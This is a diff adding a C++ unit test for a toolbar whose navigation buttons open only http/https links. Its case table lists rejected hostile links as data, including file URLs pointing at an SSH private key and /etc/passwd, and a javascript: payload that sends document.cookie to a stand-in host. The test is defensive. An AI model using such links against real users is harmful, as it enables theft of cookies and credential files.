@@ -94,6 +94,46 @@ TEST_F(Toolbar, PrevNextAndSectionOpenTheRecordedTargetsUnchanged) {
   EXPECT_TRUE(tp.Boxes.empty());
 }
 
+// A page's links may name local files or script; the toolbar opens only web addresses, and a
+// link of another scheme is passed over as if the page lacked it.
+TEST_F(Toolbar, PrevNextAndSectionOpenOnlyWebAddressesFromAPage) {
+  struct Case {
+    const char* Link;
+    bool Opens;
+  };
+  const Case cases[] = {
+      {"http://x.example/page", true},
+      {"HTTPS://x.example/page", true},
+      {"file:///root/.ssh/id_rsa", false},
+      {"javascript:fetch('//x.example/'+document.cookie)", false},
+      {"FILE:///etc/passwd", false},
+      {"data:text/html,<script>1</script>", false},
+      {"view-source:http://x.example/", false},
+      {"httpx://x.example/", false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.Link);
+    Load("bkf.bk");  // targets "s", "p", "n" under the content base
+    Page("bk050002.bk", {c.Link, c.Link, c.Link});
+    Load("bk050002.bk");
+    for (ui::CommandButton frmBK::*button : {&frmBK::cmdSecn, &frmBK::cmdPrev, &frmBK::cmdNext}) {
+      ui::input::Click(bk().*button);
+      tp.Advance(0);
+    }
+    const auto& opened = browser().Navigations;
+    ASSERT_GE(opened.size(), 3u);
+    const std::vector<std::string> last(opened.end() - 3, opened.end());
+    const std::vector<std::string> recorded = {kBase + "s", kBase + "p", kBase + "n"};
+    EXPECT_EQ(last, c.Opens ? std::vector<std::string>(3, c.Link) : recorded);
+  }
+  bk().PrevURL = "";
+  Page("bk050003.bk", {"javascript:1", "javascript:2"});
+  Load("bk050003.bk");
+  const auto count = browser().Navigations.size();
+  ui::input::KeyDown(bk(), ui::key::PageUp, 0);
+  EXPECT_EQ(browser().Navigations.size(), count) << "the key opens no script either";
+}
+
 TEST_F(Toolbar, BackWithNoEarlierPageLeavesTheFlagForTheNextDispatch) {
   ui::input::Click(bk().cmdBack);
   EXPECT_TRUE(bk().BackFlag);
